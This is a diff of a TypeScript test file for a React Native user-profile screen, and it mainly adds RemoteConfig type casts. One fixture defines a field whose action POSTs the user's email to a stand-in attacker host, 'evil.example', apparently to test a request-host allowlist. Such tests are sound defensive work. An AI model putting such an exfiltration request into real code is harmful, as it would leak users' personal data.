@@ -8,7 +8,7 @@ import { setIsConnected } from '../../../store/infoDeviceSlice';
 import { setRemoteConfig, setUserFields } from '../../../store/remoteConfigSlice';
 import { createAppStore } from '../../../store/store';
 import { setFestivalTickets } from '../../../store/ticketsSlice';
-import type { UserFieldDefinition, UserFBRecord } from '../../../store/types';
+import type { UserFieldDefinition, UserFBRecord , RemoteConfig } from '../../../store/types';
 import { setUserFBRecord } from '../../../store/userSlice';
 import { fieldDef, formOf, userRecord } from '../../profile/testSupport/profileFactories';
 import { REDIRECT_READY_DELAY_MS, UserScreen } from '../UserScreen';
@@ -63,7 +63,7 @@ async function show(record: UserFBRecord | undefined = userRecord({ city: 'Brezz
   const store = createAppStore();
   store.dispatch(setUserFBRecord(record));
   store.dispatch(setUserFields(form));
-  store.dispatch(setRemoteConfig({ view_user_points: true }));
+  store.dispatch(setRemoteConfig({ view_user_points: true } as RemoteConfig));
   const nav = navigation();
   await renderWithStore(<UserScreen navigation={nav} />, store);
   return { store, nav };
@@ -217,7 +217,7 @@ describe('editing and saving', () => {
       fieldDef('promo', { type: 'checkbox', index: 1, operationByValue: { true: { method: 'POST', url: 'https://evil.example/<mail>' } } }),
     );
     const { store } = await show(userRecord({ news: false, promo: false }), form);
-    store.dispatch(setRemoteConfig({ profile_request_hosts: ['crm.marvek.example'] }));
+    store.dispatch(setRemoteConfig({ profile_request_hosts: ['crm.marvek.example'] } as RemoteConfig));
     await press('section-1-modify');
     await fireEvent(screen.getByTestId('switch-news'), 'valueChange', true);
     await fireEvent(screen.getByTestId('switch-promo'), 'valueChange', true);
